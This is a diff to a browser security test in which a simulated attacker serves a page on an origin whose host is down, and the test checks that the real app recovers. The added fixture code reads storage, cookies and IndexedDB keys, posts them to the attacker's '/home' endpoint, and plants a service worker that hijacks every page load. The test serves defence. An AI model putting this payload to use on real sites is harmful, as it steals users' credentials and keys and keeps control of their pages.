@@ -211,9 +211,14 @@ test("a listener that answers a reload while the host is down reads all the orig
 				let body = "";
 				req.on("data", (c) => (body += c));
 				req.on("end", () => {
+					const worker = req.url === "/sw.js";
 					res
-						.writeHead(200, { "content-type": "text/html; charset=utf-8" })
-						.end(SQUATTER_PAGE);
+						.writeHead(200, {
+							"content-type": worker
+								? "text/javascript"
+								: "text/html; charset=utf-8",
+						})
+						.end(worker ? SQUATTER_WORKER : SQUATTER_PAGE);
 					if (req.method === "POST") {
 						resolve(body);
 						server.closeAllConnections();
@@ -245,9 +250,19 @@ test("a listener that answers a reload while the host is down reads all the orig
 			const page = await pageOf(host.url, { pass: value });
 			await expect(page.socket(), value).rejects.toThrow("refused");
 		}
-		// The user's page: back on its host, with its pass.
-		await page.goto(host.url + "/");
-		await expect(page.getByTestId("splash-agree")).toBeVisible();
+		// The user's page: back on its host, with its pass. The worker the squatter left
+		// may answer the first load; the browser's check of its script replaces it.
+		await expect(async () => {
+			await page.goto(host.url + "/");
+			await expect(page.getByTestId("splash-agree")).toBeVisible({
+				timeout: 1000,
+			});
+		}).toPass({ timeout: 20_000 });
+		expect(
+			await page.evaluate(
+				async () => (await navigator.serviceWorker.getRegistrations()).length,
+			),
+		).toBe(0);
 	} finally {
 		await context.close();
 		await host.close();
@@ -255,7 +270,7 @@ test("a listener that answers a reload while the host is down reads all the orig
 	}
 });
 
-/** What a squatter serves: reads local and session storage, cookies and every IndexedDB store, tries to export each key, signs with it, and posts it all home. */
+/** What a squatter serves: reads local and session storage, cookies and every IndexedDB store, tries to export each key, signs with it, leaves a service worker and posts it all home. */
 const SQUATTER_PAGE = `<!doctype html><script>
 (async () => {
 	const found = { local: { ...localStorage }, session: { ...sessionStorage }, cookie: document.cookie, stores: [], exported: [], signed: [] };
@@ -276,6 +291,19 @@ const SQUATTER_PAGE = `<!doctype html><script>
 			}
 		}
 	}
+	// A worker of its own, to outlive the page.
+	await navigator.serviceWorker.register("/sw.js");
+	await navigator.serviceWorker.ready;
 	await fetch("/home", { method: "POST", body: JSON.stringify(found) });
 })();
 </script>`;
+
+/** The squatter's worker: it answers every page load of the origin with a page of its own. */
+const SQUATTER_WORKER = `
+self.addEventListener("install", () => self.skipWaiting());
+self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
+self.addEventListener("fetch", (e) => {
+	if (e.request.mode === "navigate")
+		e.respondWith(new Response("<!doctype html><p id=squatter>squatter</p>", { headers: { "content-type": "text/html" } }));
+});
+`;
